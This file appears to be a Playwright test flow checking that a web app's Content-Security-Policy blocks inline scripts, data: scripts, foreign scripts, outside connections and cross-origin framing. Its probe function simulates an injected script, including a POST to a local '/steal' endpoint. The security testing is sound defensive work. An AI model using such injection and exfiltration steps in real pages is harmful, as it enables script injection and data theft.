import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';

import type { Page } from 'playwright-core';

import { defineFlow, untilStill, type FlowApp, type FlowContext } from '../harness';

/** Tries what an injected script would: run inline, load a data: script, send elsewhere. */
function probePolicy(page: Page) {
  return page.evaluate(async () => {
    const inline = document.createElement('script');
    inline.textContent = 'window.zelmInlineRan = true;';
    document.body.appendChild(inline);
    const data = document.createElement('script');
    data.src = 'data:text/javascript,window.zelmDataRan=true';
    document.body.appendChild(data);
    const foreign = document.createElement('script');
    foreign.src = 'https://scripts.example/x.js';
    document.body.appendChild(foreign);
    const fetched = await fetch('http://127.0.0.1:9/steal', { method: 'POST', body: 'x' }).then(
      () => 'sent',
      () => 'refused',
    );
    await new Promise((resolve) => setTimeout(resolve, 200));
    return { inlineRan: 'zelmInlineRan' in window, dataRan: 'zelmDataRan' in window, fetched };
  });
}

/** Whether a page on another origin shows `url` in a frame of its own. */
async function framedElsewhere(page: Page, url: string): Promise<boolean> {
  const foreign = createServer((_request, reply) => {
    reply.writeHead(200, { 'content-type': 'text/html' });
    reply.end(`<!doctype html><title>elsewhere</title><iframe src="${url}"></iframe>`);
  });
  await new Promise<void>((resolve) => foreign.listen(0, '127.0.0.1', resolve));
  try {
    await page.goto(`http://127.0.0.1:${(foreign.address() as AddressInfo).port}/`);
    const frame = page.frames().find((candidate) => candidate !== page.mainFrame());
    if (!frame) return false;
    await frame.waitForLoadState().catch(() => undefined);
    return frame.evaluate(() => document.getElementById('root') !== null).catch(() => false);
  } finally {
    foreign.closeAllConnections();
    await new Promise((resolve) => foreign.close(resolve));
  }
}

async function checkBuild(
  { page, expect, takePolicyViolations }: FlowContext,
  build: FlowApp,
  name: string,
) {
  await page.goto(build.url('/about'));
  await page.getByText('About', { exact: false }).first().waitFor();
  await untilStill(page);
  const early = await takePolicyViolations();
  expect(early.length === 0, `${name}: the app runs without a violation:\n${early.join('\n')}`);

  const outcome = await probePolicy(page);
  expect(!outcome.inlineRan, `${name}: an inline script must not run`);
  expect(!outcome.dataRan, `${name}: a data: script must not run`);
  expect(outcome.fetched === 'refused', `${name}: a connection to another host must be refused`);
  const seen = (await takePolicyViolations()).join('\n');
  for (const directive of ['script-src', 'connect-src']) {
    expect(
      seen.includes(directive),
      `${name}: the harness sees the ${directive} violation:\n${seen}`,
    );
  }
  const framed = await framedElsewhere(page, build.url('/about'));
  expect(!framed, `${name}: a page of another origin must not frame it`);
  const refusedFrame = (await takePolicyViolations()).join('\n');
  expect(
    refusedFrame.includes('frame-ancestors'),
    `${name}: the framing is refused:\n${refusedFrame}`,
  );
}

/**
 * The page's Content-Security-Policy holds and is watched, in the build of npm start and in a
 * plain `npx expo export --platform web` alike: an inline script, a data: script, a script from
 * elsewhere, a connection to a host the policy does not name and framing by another origin are
 * refused, and each refusal is seen by the harness (left unclaimed, it would fail the flow).
 */
export default defineFlow('content security policy', async (context) => {
  await checkBuild(context, context.app, 'the exported build');
  await checkBuild(context, await context.plainExport(), 'a plain expo export');
});
